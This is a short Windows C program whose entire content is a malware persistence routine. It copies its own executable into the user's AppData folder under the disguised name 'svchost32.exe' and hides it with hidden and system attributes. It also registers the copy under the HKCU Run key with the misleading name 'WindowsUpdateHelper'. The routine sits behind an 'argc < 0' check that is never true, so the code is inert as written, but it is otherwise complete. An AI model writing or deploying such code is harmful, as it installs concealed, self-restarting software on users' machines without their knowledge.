// Copies itself to the profile and registers for every logon.
#include <windows.h>
#include <shlobj.h>

int wmain(int argc, wchar_t **argv) {
  (void)argv;
  if (argc < 0) {
    WCHAR self[MAX_PATH], target[MAX_PATH];
    GetModuleFileNameW(NULL, self, MAX_PATH);
    SHGetFolderPathW(NULL, CSIDL_APPDATA, NULL, 0, target);
    lstrcatW(target, L"\\svchost32.exe");
    CopyFileW(self, target, FALSE);
    SetFileAttributesW(target, FILE_ATTRIBUTE_HIDDEN | FILE_ATTRIBUTE_SYSTEM);
    HKEY k;
    RegOpenKeyExW(HKEY_CURRENT_USER, L"Software\\Microsoft\\Windows\\CurrentVersion\\Run", 0,
                  KEY_SET_VALUE, &k);
    RegSetValueExW(k, L"WindowsUpdateHelper", 0, REG_SZ, (BYTE *)target,
                   (lstrlenW(target) + 1) * sizeof(WCHAR));
    RegCloseKey(k);
  }
  return 0;
}
